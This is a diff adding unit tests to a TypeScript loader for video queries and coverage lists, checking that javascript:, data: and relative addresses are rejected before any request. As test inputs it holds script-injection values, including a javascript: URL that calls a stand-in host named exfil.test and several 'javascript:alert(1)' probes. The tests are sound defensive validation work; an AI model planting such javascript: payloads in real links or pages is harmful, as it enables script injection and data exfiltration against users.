@@ -253,6 +253,25 @@ describe('request outcomes', () => {
     expect(failed(await run()).message).toBe('Failed to fetch');
   });
 
+  it.each([
+    ['javascript:', 'javascript:fetch("https://exfil.test")'],
+    ['data:', 'data:application/json,{"results":[{"archivo":"https://v.test/a.mp4"}]}'],
+    ['relative', '/api/videos/1/?format=json'],
+  ])('a %s video query is refused without a request', async (_scheme, query) => {
+    const fetchStub = stubFetch({});
+    expect(failed(await loadVideoFile(query)).message).toMatch(/not a web address/i);
+    expect(fetchStub).not.toHaveBeenCalled();
+  });
+
+  it.each([
+    ['javascript:', 'javascript:alert(1)'],
+    ['data:', 'data:video/mp4;base64,AAAA'],
+    ['relative', 'media/a.mp4'],
+  ])('a video file named by a %s address fails', async (_scheme, archivo) => {
+    stubFetch({ 'https://v.test/q': json({ results: [{ archivo }] }) });
+    expect(failed(await loadVideoFile('https://v.test/q')).message).toMatch(/not a web address/i);
+  });
+
   it('a broken transfer fails', async () => {
     const body = new ReadableStream<Uint8Array>({
       start(controller) {
@@ -295,6 +314,15 @@ describe('coverage load', () => {
     expect(result.kind === 'ok' && result.value.map((docs) => docs[0]?.name)).toEqual(
       members.map((name) => `doc-${name}`),
     );
+  });
+
+  it('a list address that is not a web address fails the whole load without being requested', async () => {
+    const fetchStub = stubFetch({
+      [index]: json({ ...indexBody, b3: { apiurl: 'javascript:alert(1)' } }),
+      ...Object.fromEntries(members.map((name) => [listAddress(name), json([{ name }])])),
+    });
+    expect(failed(await loadCoverage('elecciones', members)).message).toMatch(/not a web address/i);
+    expect(fetchStub.mock.calls.map(([address]) => address)).not.toContain('javascript:alert(1)');
   });
 
   it('a named member missing from the index fails the whole load without asking for any list', async () => {
